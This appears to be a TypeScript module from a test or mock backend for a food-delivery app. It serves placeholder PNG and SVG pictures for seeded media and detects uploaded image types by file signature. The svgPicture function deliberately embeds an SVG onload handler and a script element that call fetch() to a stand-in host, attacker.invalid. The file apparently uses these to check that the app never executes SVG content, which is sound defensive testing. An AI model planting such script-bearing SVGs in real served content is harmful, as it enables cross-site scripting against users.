import type { MediaRecord, StoredFile } from './records';
import type { BackendState } from './state';
import { DEFAULT_IMAGE_PATH } from './media';
import { discPicture, hexColour } from './png';

/** How a generated picture is drawn. */
interface PictureSpec {
  size: number;
  colour: string;
}

const cache = new Map<string, Buffer>();

function draw(picture: PictureSpec): Buffer {
  const key = `${picture.size}:${picture.colour}`;
  let bytes = cache.get(key);
  if (bytes === undefined) {
    bytes = discPicture(picture.size, hexColour(picture.colour), [238, 238, 238, 255]);
    cache.set(key, bytes);
  }
  return bytes;
}

/**
 * A disc as SVG. It also carries a script and a handler that would call an address outside the
 * backend if they ever ran: the app shows SVG pictures only in ways that run nothing.
 */
function svgPicture(picture: PictureSpec): Buffer {
  const r = picture.size / 2;
  return Buffer.from(
    `<svg xmlns="http://www.w3.org/2000/svg" width="${picture.size}" height="${picture.size}" onload="fetch('http://attacker.invalid/svg-onload')">` +
      `<script>fetch('http://attacker.invalid/svg-script')</script>` +
      `<circle cx="${r}" cy="${r}" r="${r}" fill="${picture.colour}"/></svg>`,
  );
}

/** Every media record the seeded data points at. Each area adds its records here. */
function seededMedia(state: BackendState): MediaRecord[] {
  const data = state.data;
  return [
    ...data.customers,
    ...data.restaurants,
    ...data.foods,
    ...data.extras,
    ...data.categories,
    ...data.cuisines,
    ...data.galleries,
    ...data.ads,
    ...data.drivers,
  ].flatMap((record) => record.media);
}

function specFor(path: string, state: BackendState): PictureSpec | undefined {
  if (path === DEFAULT_IMAGE_PATH) return { size: 200, colour: '#bdbdbd' };
  for (const media of seededMedia(state)) {
    if (media.path === path) return { size: 256, colour: media.colour };
    if (media.thumb === path) return { size: 128, colour: media.colour };
    if (media.icon === path) return { size: 48, colour: media.colour };
  }
  return undefined;
}

/** The picture served under a path ("images/…", "storage/…"), or undefined when there is none. */
export function pictureAt(path: string, state: BackendState): StoredFile | undefined {
  const upload = state.data.uploads.get(path);
  if (upload !== undefined) return upload;
  const picture = specFor(path, state);
  if (picture === undefined) return undefined;
  if (path.endsWith('.svg')) return { contentType: 'image/svg+xml', bytes: svgPicture(picture) };
  return { contentType: 'image/png', bytes: draw(picture) };
}

/** The kind of picture the bytes hold, judged by their signature, not by what the client said. */
export function sniffImage(bytes: Buffer): { contentType: string; extension: string } | undefined {
  if (bytes.subarray(0, 8).equals(Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]))) {
    return { contentType: 'image/png', extension: 'png' };
  }
  if (bytes[0] === 0xff && bytes[1] === 0xd8 && bytes[2] === 0xff)
    return { contentType: 'image/jpeg', extension: 'jpg' };
  if (bytes.subarray(0, 4).toString('latin1') === 'GIF8')
    return { contentType: 'image/gif', extension: 'gif' };
  if (
    bytes.subarray(0, 4).toString('latin1') === 'RIFF' &&
    bytes.subarray(8, 12).toString('latin1') === 'WEBP'
  ) {
    return { contentType: 'image/webp', extension: 'webp' };
  }
  return undefined;
}
